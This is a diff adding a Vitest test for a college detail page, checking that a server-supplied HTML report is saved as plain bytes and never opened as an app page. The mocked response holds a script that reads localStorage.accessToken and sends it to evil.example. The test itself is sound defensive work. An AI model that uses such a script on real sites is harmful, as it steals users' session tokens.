@@ -1,4 +1,5 @@
 import { describe, expect, it, vi } from 'vitest'
+import { http, HttpResponse } from 'msw'
 import { server } from '@server/node'
 import { onPost, reply } from '@server/http'
 import * as platform from '@/platform'
@@ -122,6 +123,28 @@ describe('the college detail page', () => {
     await app.waitFor(() => !app.wrapper.find('.qv-preview').exists())
     expect(platform.documentState.current).toBeNull()
     tab.mockRestore()
+  })
+
+  it('a report the server names as an HTML page is saved as plain bytes, never opened as a page of the app', async () => {
+    const page = `${location.origin}/static/files/report/10001-2024.html`
+    server.use(http.get(page, () => new HttpResponse('<script>fetch("https://evil.example/?t="+localStorage.accessToken)</script>', { headers: { 'Content-Type': 'text/html' } })))
+    useDetail({ universityName: '示例大学', collegePDf: [{ name: '2024报告', pdf_path: page }] })
+    const tab = vi.spyOn(window, 'open')
+    const blobs: Blob[] = []
+    const objectUrl = vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => (blobs.push(b as Blob), 'blob:x/1'))
+    const saved: Array<{ href: string; download: string }> = []
+    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      saved.push({ href: this.href, download: this.download })
+    })
+    const app = await openPage(`${DETAIL}?id=10001`)
+    await app.waitFor(() => app.text().includes('示例大学'))
+    await app.page().findAll('.detail-nav')[3]!.trigger('click')
+    await app.page().find('.detail-report').trigger('click')
+    await app.waitFor(() => saved.length === 1)
+    expect(tab).not.toHaveBeenCalled()
+    expect(blobs.map((b) => b.type)).toEqual(['application/octet-stream'])
+    expect(saved[0]).toMatchObject({ download: '2024报告.html' })
+    for (const spy of [tab, objectUrl, click]) spy.mockRestore()
   })
 
   it.each([
